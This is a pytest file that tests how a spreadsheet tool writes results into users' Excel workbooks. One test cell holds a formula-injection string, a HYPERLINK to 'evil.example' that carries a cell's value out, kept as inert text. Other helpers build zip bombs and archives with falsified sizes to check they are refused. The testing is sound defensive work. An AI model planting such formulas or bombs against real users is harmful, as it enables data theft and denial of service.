"""A user's workbook through python3 -m karventolumis evaluate: written back whole, with only
the result columns added (or replaced, run again), checked member by member in the zip and
cell by cell with openpyxl; formulas, titles and sheets as a spreadsheet user makes them; and
workbooks that declare more than they should, refused before anything is unpacked."""

import datetime
import os
import re
import struct
import subprocess
import sys
import zipfile

import pytest

openpyxl = pytest.importorskip("openpyxl")

from karventolumis import workbook_package  # noqa: E402

EVALUATE = [sys.executable, "-m", "karventolumis", "evaluate"]
SHEET = "xl/worksheets/sheet1.xml"
# The formula cells' values, as a spreadsheet program stores them (openpyxl does not).
CACHED = {b"E4": b"10", b"G4": b"2", b"B2": b"355.5"}


def evaluate(*arguments):
    done = subprocess.run([*EVALUATE, *arguments], capture_output=True, timeout=300)
    assert b"Traceback" not in done.stderr, done.stderr.decode()
    return done.returncode, done.stderr.decode()


def _store_values_and_share_strings(path):
    """The workbook as a spreadsheet program saves it: the formulas' values stored, and the
    first sheet's text in a table of shared strings."""
    with zipfile.ZipFile(path) as book:
        members = [(info, book.read(info.filename)) for info in book.infolist()]
    strings = []

    def share(found):
        strings.append(found.group(2))
        return found.group(1) + b't="s"><v>' + str(len(strings) - 1).encode() + b"</v></c>"

    def store(found):
        value = CACHED.get(found.group(1))
        return found.group(0).replace(b"<v></v>", b"<v>" + value + b"</v>") if value else \
            found.group(0)

    rewritten = []
    for info, data in members:
        if info.filename.startswith("xl/worksheets/sheet"):
            data = re.sub(rb'<c r="([A-Z]+[0-9]+)"[^>]*>(?:(?!</c>).)*</c>', store, data,
                          flags=re.S)
        if info.filename == SHEET:
            data = re.sub(rb'(<c r="[A-Z]+[0-9]+"(?: s="[0-9]+")? )t="inlineStr"><is><t>(.*?)'
                          rb'</t></is></c>', share, data)
        if info.filename == "xl/_rels/workbook.xml.rels":
            data = data.replace(b"</Relationships>", b'<Relationship Id="rIdS" Type="http://sch'
                                b'emas.openxmlformats.org/officeDocument/2006/relationships/sh'
                                b'aredStrings" Target="sharedStrings.xml"/></Relationships>')
        if info.filename == "[Content_Types].xml":
            data = data.replace(b"</Types>", b'<Override PartName="/xl/sharedStrings.xml" Conte'
                                b'ntType="application/vnd.openxmlformats-officedocument.spread'
                                b'sheetml.sharedStrings+xml"/></Types>')
        rewritten.append((info, data))
    table = b"".join(b"<si><t>" + s + b"</t></si>" for s in strings)
    rewritten.append((zipfile.ZipInfo("xl/sharedStrings.xml", (2024, 5, 1, 12, 0, 0)),
                      b'<?xml version="1.0" encoding="UTF-8" standalone="yes"?>\n<sst xmlns="http:'
                      b'//schemas.openxmlformats.org/spreadsheetml/2006/main" count="%d" uniqueC'
                      b'ount="%d">' % (len(strings), len(strings)) + table + b"</sst>"))
    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as book:
        for info, data in rewritten:
            info.compress_type = zipfile.ZIP_DEFLATED
            book.writestr(info, data)


def users_workbook(path):
    """A workbook as a user makes one: a title above the header, formats, widths, a blank
    row, dates, a formula among the inputs, text that looks like formulas, a second sheet
    with a formula and a chart."""
    from openpyxl.chart import LineChart, Reference
    from openpyxl.styles import Font, PatternFill

    book = openpyxl.Workbook()
    sheet = book.active
    sheet.title = "points"
    sheet["A1"] = "CO2 solubility, well N3"
    sheet["A1"].font = Font(bold=True, size=14)
    sheet.merge_cells("A1:D1")
    sheet.append([])
    sheet.append(["Sample", "Sampled", "Function", "T_C", "P_MPa", "m_NaCl", "Comment"])
    for cell in sheet[3]:
        cell.font = Font(bold=True)
        cell.fill = PatternFill("solid", fgColor="DDEEFF")
    sheet.append(["S1", datetime.date(2024, 5, 1), 1, 25.5, "=2*5", 0.5, "=1+1"])
    sheet.append(["S2", datetime.date(2024, 5, 2), 1, 30, 15, None, None])
    sheet.append(["S3", datetime.date(2024, 5, 3), 1, 300, 10, 0, "too hot"])
    sheet.append([])
    sheet.append(["S4", datetime.date(2024, 5, 4), 1, "40", "12,5", 1, "-0.5"])
    sheet.append(["S5", datetime.date(2024, 5, 5), 1, 50.25, 12.5, 2, "ok"])
    # Text that a spreadsheet shows as typed (after a ') and must never become a formula.
    sheet["G5"].value = '=HYPERLINK("http://evil.example/?x="&A5,"click me")'
    sheet["G5"].data_type = "s"
    sheet["H3"].value = "=2*3"
    sheet["H3"].data_type = "s"
    sheet["G9"].value = "=1+1"
    sheet["G9"].data_type = "s"
    for row in sheet.iter_rows(min_row=4, max_row=9):
        row[1].number_format = "yyyy-mm-dd"
        row[3].number_format = "0.0"
    sheet.column_dimensions["A"].width = 18
    sheet.column_dimensions["G"].width = 40
    sheet.row_dimensions[3].height = 30
    sheet.freeze_panes = "A4"
    notes = book.create_sheet("Notes")
    notes["A1"] = "Measured by the lab"
    notes["B2"] = "=SUM(points!D4:D6)"
    chart = LineChart()
    chart.add_data(Reference(sheet, min_col=4, min_row=3, max_row=6), titles_from_data=True)
    notes.add_chart(chart, "D2")
    book.save(path)
    _store_values_and_share_strings(path)
    return path


def members(path):
    with zipfile.ZipFile(path) as book:
        return [(info.filename, book.read(info.filename)) for info in book.infolist()]


RESULT_CELL = re.compile(rb'<c r="[IJK][0-9]+"[^>]*?(?:/>|>.*?</c>)', re.S)


def test_a_users_workbook_round_trips_twice_with_nothing_of_theirs_changed(tmp_path):
    original = users_workbook(tmp_path / "user.xlsx")
    once, twice = tmp_path / "s1.xlsx", tmp_path / "s2.xlsx"
    status, err = evaluate(str(original), "-o", str(once))
    assert status == 1, err  # S2 has no m_NaCl, S4 a decimal comma
    assert "line 5: m_NaCl: no value" in err and 'line 8: P_MPa: "12,5"' in err
    status, err = evaluate(str(once), "-o", str(twice))
    assert status == 1, err
    assert "columns 9 to 11 (m_CO2, status, note): the results of an earlier run" in err

    before, after, again = members(original), members(once), members(twice)
    # Member by member: the same names in the same order, every one byte for byte but the
    # sheet read; and a second run changes nothing at all.
    assert [name for name, _ in after] == [name for name, _ in before]
    for (name, data), (_, written) in zip(before, after):
        if name != SHEET:
            assert written == data, name
    assert again == after
    # The sheet: its bytes but for the result cells and the used range that takes them in.
    sheet_before, sheet_after = dict(before)[SHEET], dict(after)[SHEET]
    assert b'<dimension ref="A1:K9"/>' in sheet_after
    assert RESULT_CELL.sub(b"", sheet_after).replace(b'"A1:K9"', b'"A1:H9"') == sheet_before
    # No text became a formula: the formulas are the user's two.
    assert re.findall(rb"<f>(.*?)</f>", sheet_after) == [b"2*5", b"1+1"]

    # Cell by cell, as a spreadsheet shows them.
    for data_only in (False, True):
        old = openpyxl.load_workbook(original, data_only=data_only)
        new = openpyxl.load_workbook(twice, data_only=data_only)
        assert new.sheetnames == old.sheetnames == ["points", "Notes"]
        for name in old.sheetnames:
            a, b = old[name], new[name]
            assert b.merged_cells.ranges == a.merged_cells.ranges
            assert b.freeze_panes == a.freeze_panes
            for column in "AG":
                assert b.column_dimensions[column].width == a.column_dimensions[column].width
            assert b.row_dimensions[3].height == a.row_dimensions[3].height
            for row in a.iter_rows(min_row=1, max_row=a.max_row, max_col=8):
                for cell in row:
                    other = b[cell.coordinate]
                    assert (other.value, other.data_type, other.number_format,
                            other.font.b, other.fill.fgColor.rgb) == (
                        cell.value, cell.data_type, cell.number_format, cell.font.b,
                        cell.fill.fgColor.rgb), cell.coordinate
    sheet = openpyxl.load_workbook(twice)["points"]
    assert [sheet.cell(3, c).value for c in range(9, 12)] == ["m_CO2", "status", "note"]
    assert sheet["G5"].value.startswith("=HYPERLINK") and sheet["G5"].data_type == "s"
    assert sheet["H3"].value == "=2*3" and sheet["H3"].data_type == "s"
    assert sheet["G9"].value == "=1+1" and sheet["G9"].data_type == "s"
    statuses = {row: sheet.cell(row, 10).value for row in range(4, 10)}
    assert statuses == {4: "ok", 5: "malformed", 6: "range", 7: None, 8: "malformed", 9: "ok"}
    assert isinstance(sheet["I4"].value, float) and sheet["I6"].value is None
    assert sheet["K6"].value == "T_C at or above 260.05"
    # The chart and its drawing are the user's, byte for byte (checked above), and there.
    assert "xl/charts/chart1.xml" in dict(after)


def test_the_formula_among_the_inputs_is_read_from_its_stored_value(tmp_path):
    original = users_workbook(tmp_path / "user.xlsx")
    out = tmp_path / "out.xlsx"
    evaluate(str(original), "-o", str(out))
    sheet = openpyxl.load_workbook(out)["points"]
    # S1: P_MPa =2*5, stored as 10; the same molality as 10 typed in.
    typed = tmp_path / "typed.xlsx"
    book = openpyxl.Workbook()
    book.active.append(["function", "T_C", "P_MPa", "m_NaCl"])
    book.active.append([1, 25.5, 10, 0.5])
    book.save(typed)
    evaluate(str(typed), "-o", str(tmp_path / "typed_out.xlsx"))
    expected = openpyxl.load_workbook(tmp_path / "typed_out.xlsx").active["E2"].value
    assert sheet["I4"].value == expected


def test_a_formula_without_its_value_is_refused_in_words_that_say_so(tmp_path):
    book = openpyxl.Workbook()
    book.active.append(["function", "T_K", "P_bar", "m_NaCl"])
    book.active.append([1, 300, "=10*10", 0])  # openpyxl stores no value for it
    path = tmp_path / "unsaved.xlsx"
    book.save(path)
    out = tmp_path / "out.xlsx"
    status, err = evaluate(str(path), "-o", str(out))
    assert status == 2
    assert "cell C2 (P_bar) holds a formula not yet calculated" in err
    assert "open and save the workbook in a spreadsheet program" in err
    assert not out.exists()


def test_a_title_row_is_passed_over_and_a_sheet_can_be_named(tmp_path):
    book = openpyxl.Workbook()
    book.active.title = "Summary"
    book.active.append(["Nothing to read here"])
    data = book.create_sheet("Data")
    data.append(["Points of well N3"])
    data.append(["function", "T_K", "P_bar", "m_NaCl"])
    data.append([1, 300, 100, 0])
    path = tmp_path / "book.xlsx"
    book.save(path)
    out = tmp_path / "out.xlsx"
    status, err = evaluate(str(path), "-o", str(out))
    assert status == 2
    assert ("sheet 'Summary': no row has a column named function; line 1 holds "
            "'Nothing to read here'") in err
    status, err = evaluate(str(path), "--sheet", "Data", "-o", str(out))
    assert status == 0, err
    result = openpyxl.load_workbook(out)
    assert result["Data"]["E2"].value == "m_CO2" and result["Data"]["F3"].value == "ok"
    assert result["Data"]["A1"].value == "Points of well N3"
    assert result["Summary"]["A1"].value == "Nothing to read here"
    status, err = evaluate(str(path), "--sheet", "Nope", "-o", str(out))
    assert status == 2 and "--sheet: no sheet 'Nope'; the workbook's sheets are 'Summary', " \
        "'Data'" in err


def test_the_workbook_itself_as_the_output_and_a_failed_run_keeping_it(tmp_path):
    path = users_workbook(tmp_path / "user.xlsx")
    status, err = evaluate(str(path), "-o", str(path))
    assert status == 1, err
    assert openpyxl.load_workbook(path)["points"]["J4"].value == "ok"
    before = path.read_bytes()
    status, err = evaluate(str(path), "--extra", "pH", "-o", str(path))
    assert status == 2 and path.read_bytes() == before
    assert sorted(os.listdir(tmp_path)) == ["user.xlsx"]


def test_a_csv_table_is_not_written_as_a_workbook(tmp_path):
    table = tmp_path / "x.csv"
    table.write_bytes(b"function,T_K,P_bar,m_NaCl\n1,300,100,0\n")
    out = tmp_path / "out.xlsx"
    status, err = evaluate(str(table), "-o", str(out))
    assert status == 2
    assert "a CSV table is written as CSV: give -o RESULTS.csv" in err
    assert not out.exists()
    book = _small_book(tmp_path / "book.xlsx")
    status, err = evaluate(str(book), "--escape-formulas", "-o", str(out))
    assert status == 2 and "--escape-formulas is for a CSV table" in err
    assert not out.exists()


def _patched(path, member, declared):
    """The zip with `member`'s declared unpacked size in its central directory set to
    `declared`, its data as it was: what a reader checks before unpacking anything."""
    data = bytearray(path.read_bytes())
    name = member.encode()
    at = 0
    while True:
        at = data.index(b"PK\x01\x02", at)
        length = struct.unpack_from("<H", data, at + 28)[0]
        if data[at + 46:at + 46 + length] == name:
            struct.pack_into("<I", data, at + 24, declared)
            break
        at += 4
    path.write_bytes(bytes(data))
    return path


def _small_book(path):
    book = openpyxl.Workbook()
    book.active.append(["function", "T_K", "P_bar", "m_NaCl"])
    book.active.append([1, 300, 100, 0])
    book.save(path)
    return path


def _bomb(path):
    """A sheet of 64 MiB of blanks in its rows, packed to about 64 KiB."""
    with zipfile.ZipFile(_small_book(path.with_suffix(".base.xlsx"))) as base, \
            zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as book:
        for info in base.infolist():
            data = base.read(info.filename)
            if info.filename != SHEET:
                book.writestr(info, data)
                continue
            with book.open(SHEET, "w") as sheet:
                head, rest = data.split(b"<sheetData>")
                sheet.write(head + b"<sheetData>")
                for _ in range(64):
                    sheet.write(b" " * (1 << 20))
                sheet.write(rest)
    return path


def _stored_strings(path):
    """A workbook whose shared strings hold 2 MiB, stored unpacked."""
    base = _small_book(path.with_suffix(".base.xlsx"))
    _store_values_and_share_strings(base)
    with zipfile.ZipFile(base) as source, zipfile.ZipFile(path, "w") as book:
        for info in source.infolist():
            if info.filename == "xl/sharedStrings.xml":
                book.writestr(info.filename, os.urandom(2 << 20), zipfile.ZIP_STORED)
            else:
                book.writestr(info, source.read(info.filename), zipfile.ZIP_DEFLATED)
    return path


def _many_members(path):
    with zipfile.ZipFile(_small_book(path.with_suffix(".base.xlsx"))) as source, \
            zipfile.ZipFile(path, "w") as book:
        for info in source.infolist():
            book.writestr(info, source.read(info.filename))
        for i in range(workbook_package.MAX_MEMBERS):
            book.writestr(f"xl/media/empty{i}.bin", b"")
    return path


# name: (how to make the workbook, words of the message)
HOSTILE = {
    "member_of_3_gib": (lambda p: _patched(_small_book(p), SHEET, 3 << 30),
                        "would unpack to 3 GiB, above the limit of 2 GiB"),
    "ratio_of_a_whitespace_bomb": (_bomb, "times its packed size, above the limit of 200 times"),
    "declared_ratio": (lambda p: _patched(_small_book(p), "xl/styles.xml", 600 << 20),
                       "times its packed size, above the limit of 200 times"),
    "shared_strings_of_300_mib": (
        lambda p: _patched(_stored_strings(p), "xl/sharedStrings.xml", 300 << 20),
        "shared strings would unpack to 300 MiB, above the limit of 256 MiB"),
    "members": (_many_members, "members, above the limit of 10000"),
}


def _peak_kib(arguments):
    """(exit status, stderr, peak resident memory in KiB) of a run of the command."""
    process = subprocess.Popen([*EVALUATE, *arguments], stdout=subprocess.DEVNULL,
                               stderr=subprocess.PIPE)
    err = process.stderr.read()
    _, status, usage = os.wait4(process.pid, 0)
    process.returncode = os.waitstatus_to_exitcode(status)
    return process.returncode, err.decode(), usage.ru_maxrss


@pytest.mark.parametrize("name", sorted(HOSTILE))
def test_a_workbook_that_declares_too_much_is_refused_at_once(tmp_path, name):
    make, words = HOSTILE[name]
    path = make(tmp_path / f"{name}.xlsx")
    out = tmp_path / "out.xlsx"
    status, err, peak = _peak_kib([str(path), "-o", str(out)])
    assert status == 2, err
    assert words in err, err
    assert "not read" in err
    assert not out.exists()
    # Within 100 MB of a run that stops at once (a file that is not there).
    _, _, start_up = _peak_kib([str(tmp_path / "missing.xlsx"), "-o", str(out)])
    assert peak - start_up < 100 * 1024, (peak, start_up)


def test_a_run_again_keeps_the_format_a_user_gave_a_result_cell(tmp_path):
    from openpyxl.styles import Font

    book = openpyxl.Workbook()
    book.active.append(["function", "T_K", "P_bar", "m_NaCl"])
    book.active.append([1, 300, 100, 0])
    book.active["A1"].font = Font(bold=True)  # style 1 of the workbook
    path = tmp_path / "book.xlsx"
    book.save(path)
    once, twice = tmp_path / "s1.xlsx", tmp_path / "s2.xlsx"
    assert evaluate(str(path), "-o", str(once))[0] == 0
    # The user makes the molality bold in a spreadsheet program (here: in the XML).
    with zipfile.ZipFile(once) as source:
        parts = [(info, source.read(info.filename)) for info in source.infolist()]
    with zipfile.ZipFile(once, "w", zipfile.ZIP_DEFLATED) as target:
        for info, data in parts:
            if info.filename == SHEET:
                assert b'<c r="E2"><v>' in data
                data = data.replace(b'<c r="E2"><v>', b'<c r="E2" s="1"><v>')
            target.writestr(info, data)
    assert evaluate(str(once), "-o", str(twice))[0] == 0
    cell = openpyxl.load_workbook(twice).active["E2"]
    assert cell.font.b and cell.value == openpyxl.load_workbook(once).active["E2"].value
    assert dict(members(twice))[SHEET] == dict(members(once))[SHEET]


def test_a_sheet_whose_elements_have_a_namespace_prefix(tmp_path):
    # As some libraries write a sheet: <x:worksheet xmlns:x="..."><x:sheetData><x:row>...
    path = _small_book(tmp_path / "plain.xlsx")
    prefixed = tmp_path / "prefixed.xlsx"
    with zipfile.ZipFile(path) as source, zipfile.ZipFile(prefixed, "w",
                                                          zipfile.ZIP_DEFLATED) as target:
        for info in source.infolist():
            data = source.read(info.filename)
            if info.filename == SHEET:
                data = re.sub(rb"<(/?)(\w+)([ >/])", rb"<\1x:\2\3", data)
                data = data.replace(b"<x:worksheet xmlns=", b"<x:worksheet xmlns:x=")
            target.writestr(info, data)
    out = tmp_path / "out.xlsx"
    status, err = evaluate(str(prefixed), "-o", str(out))
    assert status == 0, err
    sheet = dict(members(out))[SHEET]
    assert b'<x:c r="E2"><x:v>' in sheet and b'<x:c r="F2" t="inlineStr"><x:is><x:t>ok<' in sheet
    plain_out = tmp_path / "plain_out.xlsx"
    assert evaluate(str(path), "-o", str(plain_out))[0] == 0
    # The same bytes as the unprefixed sheet's results, but for the prefix.
    unprefixed = re.sub(rb"<(/?)x:", rb"<\1", sheet).replace(b"xmlns:x=", b"xmlns=")
    assert unprefixed == dict(members(plain_out))[SHEET]


def test_a_comment_among_the_rows_is_refused_not_read_wrong(tmp_path):
    path = _small_book(tmp_path / "plain.xlsx")
    commented = tmp_path / "commented.xlsx"
    with zipfile.ZipFile(path) as source, zipfile.ZipFile(commented, "w") as target:
        for info in source.infolist():
            data = source.read(info.filename)
            if info.filename == SHEET:
                data = data.replace(b"<sheetData>", b'<sheetData><!-- <row r="1"> -->')
            target.writestr(info, data)
    out = tmp_path / "out.xlsx"
    status, err = evaluate(str(commented), "-o", str(out))
    assert status == 2 and "has a comment among its rows" in err and not out.exists()
